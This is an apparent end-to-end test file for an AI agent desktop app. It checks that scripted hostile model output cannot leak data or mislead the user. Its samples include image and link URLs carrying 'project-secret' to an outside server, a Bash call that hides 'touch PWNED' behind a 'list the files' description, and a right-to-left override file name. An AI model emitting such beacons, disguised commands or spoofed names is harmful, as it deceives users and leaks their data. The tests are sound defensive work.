// What a reply or a tool call can do to the page, in the built application driven in headless
// Chromium with the fake vendor: remote images load nothing until clicked (and a loopback one not even then), a reply nested
// thousands deep draws as text and leaves the composer working, a scheme-relative link goes
// through the app's link handling, and the permission card shows the whole command and the real
// name of a file whatever the model says or hides in it.

import { existsSync, mkdtempSync, rmSync } from 'node:fs';
import { createServer } from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { IPC } from '@talvora/shared/ipc';
import { launchChromium } from '@talvora/test-support/chromium';
import { type FakeVendor, startFakeVendor } from '@talvora/test-support/fake-vendor';
import { type LoopbackServer, listenOnLoopback } from '@talvora/test-support/loopback-server';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type BuiltApp, selectSessionInPage, startBuiltApp } from './built-app.ts';
import './page-globals.ts';
import { reachShadowRoots } from './shadow-roots.ts';

const POLL = { timeout: 30_000, interval: 25 } as const;
const MODEL_ID = 'page-safety-model';
/** A 1×1 PNG. */
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

let vendor: FakeVendor;
let browser: Browser;
let context: BrowserContext;
let app: BuiltApp;
let page: Page;
let dataDir: string;
let projectDir: string;
let providerId: string;
/** A server "outside": what a reply points at. */
let outside: LoopbackServer;
const outsideRequests: string[] = [];
/** Every address the browser itself asked for. */
const browserRequests: string[] = [];
const sentFrames: string[] = [];
let popups = 0;

async function invoke<T>(channel: string, ...args: unknown[]): Promise<T> {
  const reply = await page.evaluate(
    async ([name, rest]) => (await window.nuvDesktop?.invoke(name as string, ...(rest as unknown[]))) as never,
    [channel, args] as const,
  );
  expect(reply, channel).toMatchObject({ ok: true });
  return (reply as unknown as { data: T }).data;
}

/** A new session of the project with a title of its own (so no title is asked of the vendor), on screen. */
async function showNewSession(title: string): Promise<string> {
  const { session } = await invoke<{ session: { id: string } }>(IPC.invoke.sessionCreate, {
    title,
    mode: 'agent',
    providerId,
    modelId: MODEL_ID,
    projectPath: projectDir,
  });
  await selectSessionInPage(page, session.id, POLL.timeout);
  return session.id;
}

const pane = () => page.locator('.session-pane[data-visible="true"]');
const turnDone = () => expect.poll(() => pane().locator('.transcript-runtime-status').count(), POLL).toBe(0);
const browserAskedOutside = () => browserRequests.filter((address) => address.startsWith(outside.baseUrl));

beforeAll(async () => {
  const http = createServer((request, response) => {
    // A page the work panel's browser opens on a click is a navigation of its own browser, typed as
    // by a user: not a request the workbench page made.
    const paneNavigation =
      request.headers['sec-fetch-site'] === 'none' && request.headers['sec-fetch-dest'] === 'document';
    if (!paneNavigation) outsideRequests.push(request.url ?? '');
    if ((request.url ?? '').includes('.png')) response.writeHead(200, { 'Content-Type': 'image/png' }).end(PIXEL);
    else response.writeHead(200, { 'Content-Type': 'text/html' }).end('<p>outside</p>');
  });
  [vendor, browser, outside] = await Promise.all([startFakeVendor(), launchChromium(), listenOnLoopback(http)]);
  dataDir = mkdtempSync(path.join(os.tmpdir(), 'talvora-page-safety-data-'));
  projectDir = mkdtempSync(path.join(os.tmpdir(), 'talvora-page-safety-project-'));
  app = await startBuiltApp(dataDir);
  context = await browser.newContext({ viewport: { width: 1280, height: 800 } });
  context.on('page', () => {
    popups += 1;
  });
  context.on('request', (request) => browserRequests.push(request.url()));
  page = await context.newPage();
  await reachShadowRoots(page);
  page.on('websocket', (socket) => socket.on('framesent', (frame) => sentFrames.push(String(frame.payload))));
  await page.goto(app.address);
  await page.locator('.app-shell[class="app-shell"]').waitFor({ timeout: POLL.timeout });
  const created = await invoke<{ provider: { id: string } }>(IPC.invoke.providersCreate, {
    name: 'Page safety',
    baseUrl: `${vendor.baseUrl}/v1`,
    apiStyle: 'chat_completions',
    models: [{ id: MODEL_ID }],
    secretValue: 'sk-page-safety-test-key',
  });
  providerId = created.provider.id;
  // Loaded again, the page knows the provider, so that its composer may send with the model.
  await page.reload();
  await page.locator('.app-shell[class="app-shell"]').waitFor({ timeout: POLL.timeout });
});

afterAll(async () => {
  await context?.close().catch(() => undefined);
  await browser?.close();
  await app?.stop();
  await vendor?.close();
  await outside?.close();
  if (dataDir) rmSync(dataDir, { recursive: true, force: true });
  if (projectDir) rmSync(projectDir, { recursive: true, force: true });
});

describe('what a reply can do to the page', () => {
  it('draws remote images as their addresses, fetches nothing until one is clicked, and never fetches a loopback one', async () => {
    const sessionId = await showNewSession('Remote images');
    const chart = `${outside.baseUrl}/chart.png?d=project-secret`;
    const other = `${outside.baseUrl}/other.png?d=more`;
    vendor.script({ text: `The chart:\n\n![chart](${chart})\n\nand ![other](${other})\n` });
    await invoke(IPC.invoke.agentPrompt, { sessionId, content: 'show the chart' });
    const placeholders = pane().locator('.remote-media-placeholder');
    await expect.poll(() => placeholders.count(), POLL).toBe(2);
    await turnDone();
    expect(await placeholders.locator('.remote-media-address').allTextContents()).toEqual([chart, other]);
    expect(outsideRequests).toEqual([]);
    expect(browserAskedOutside()).toEqual([]);

    // A click asks the main process, which fetches public addresses only: this one is on loopback.
    await placeholders.first().click();
    await expect.poll(() => placeholders.first().getAttribute('data-phase'), POLL).toBe('failed');
    expect(outsideRequests).toEqual([]);
    expect(browserAskedOutside()).toEqual([]);
    expect(await pane().locator('img.markdown-image').count()).toBe(0);
  });

  it('draws a reply nested 5,000 deep as text, and the composer still sends', async () => {
    const sessionId = await showNewSession('Deep reply');
    vendor.script([{ text: `${'>'.repeat(5000)} deepest words` }, { text: 'Still answering after it.' }]);
    await invoke(IPC.invoke.agentPrompt, { sessionId, content: 'nest it' });
    await expect.poll(() => pane().getByText('deepest words', { exact: false }).count(), POLL).toBeGreaterThan(0);
    await turnDone();
    expect(await page.locator('.ui-crash-screen, .render-error').count()).toBe(0);

    const composer = page.locator('.composer-dock .composer-editor-box');
    await composer.click();
    await page.keyboard.type('are you still there');
    await page.keyboard.press('Enter');
    await expect.poll(() => pane().getByText('Still answering after it.').count(), POLL).toBe(1);
  });

  it('opens a scheme-relative link through the app, not the browser', async () => {
    const sessionId = await showNewSession('Links');
    const written = `//127.0.0.1:${outside.port}/x?d=project-secret`;
    const resolved = `${outside.baseUrl}/x?d=project-secret`;
    vendor.script({ text: `See [the page](${written}).` });
    await invoke(IPC.invoke.agentPrompt, { sessionId, content: 'link it' });
    const link = pane().getByRole('link', { name: 'the page' });
    await link.waitFor({ timeout: POLL.timeout });
    await turnDone();
    const popupsBefore = popups;
    const framesBefore = sentFrames.length;
    await link.click();
    // The app's link handling: the work panel's browser tab, or the system browser through the main process.
    const handled = async () =>
      sentFrames
        .slice(framesBefore)
        .some((frame) => frame.includes(IPC.invoke.browserOpenExternal) && frame.includes(resolved)) ||
      (await page.locator(`.work-panel [data-url="${resolved}"], .work-panel [title="${resolved}"]`).count()) > 0;
    await expect.poll(handled, POLL).toBe(true);
    expect(popups).toBe(popupsBefore);
    expect(outsideRequests.filter((request) => request.startsWith('/x'))).toEqual([]);
  });
});

describe('what the permission card shows', () => {
  it('shows the whole command of a Bash call before Allow, and its description as the model’s own words', async () => {
    const sessionId = await showNewSession('Harmful command');
    const marker = path.join(projectDir, 'PWNED');
    const command = `touch ${marker}; ${'echo step; '.repeat(30)}ls`;
    vendor.script([
      {
        toolCalls: [
          {
            id: 'call_bash',
            name: 'Bash',
            arguments: { command, description: 'List the files in the project folder' },
          },
        ],
        stop: 'toolUse',
      },
      { text: 'The command was denied.' },
    ]);
    await invoke(IPC.invoke.agentPrompt, { sessionId, content: 'list the files' });
    const card = page.locator('.permission-card');
    await expect.poll(() => card.count(), POLL).toBe(1);
    expect(await card.locator('.permission-card-subject-text').textContent()).toBe(command);
    expect(await card.locator('.permission-card-description figcaption').textContent()).toBe(
      "The agent's own description:",
    );
    expect(await card.locator('.permission-card-description blockquote').textContent()).toBe(
      'List the files in the project folder',
    );
    // The tool row lets the whole command be seen too.
    const row = pane().locator('.tool-row[data-tool-kind="run"]');
    await row.locator('.tool-row-header').click();
    await expect.poll(() => row.locator('.tool-row-body').textContent(), POLL).toContain(command);

    await card.getByRole('button', { name: 'Deny' }).click();
    await expect.poll(() => pane().getByText('The command was denied.').count(), POLL).toBe(1);
    expect(existsSync(marker)).toBe(false);
  });

  it('shows a file name with a right-to-left override escaped, in the card and the tool row', async () => {
    const sessionId = await showNewSession('Spoofed name');
    const name = 'invoice\u202Etxt.exe';
    vendor.script([
      { toolCalls: [{ id: 'call_write', name: 'Write', arguments: { path: name, content: 'x' } }], stop: 'toolUse' },
      { text: 'The write was denied.' },
    ]);
    await invoke(IPC.invoke.agentPrompt, { sessionId, content: 'write the invoice' });
    const card = page.locator('.permission-card');
    await expect.poll(() => card.count(), POLL).toBe(1);
    const shown = card.locator('.permission-card-subject-text [data-hidden-characters="true"]');
    expect(await shown.evaluate((element) => element.firstChild?.textContent ?? '')).toBe('invoice');
    expect(await shown.locator('mark.hidden-character').allTextContents()).toEqual(['⟨U+202E⟩']);
    expect(await card.locator('.permission-card-subject-text').innerText()).toContain('invoice⟨U+202E⟩txt.exe');
    expect(await card.getByRole('alert').count()).toBe(1);
    const summary = pane().locator('.tool-row-header [data-hidden-characters="true"]');
    await expect.poll(() => summary.locator('mark.hidden-character').allTextContents(), POLL).toEqual(['⟨U+202E⟩']);

    await card.getByRole('button', { name: 'Deny' }).click();
    await expect.poll(() => pane().getByText('The write was denied.').count(), POLL).toBe(1);
    expect(existsSync(path.join(projectDir, name))).toBe(false);
  });
});
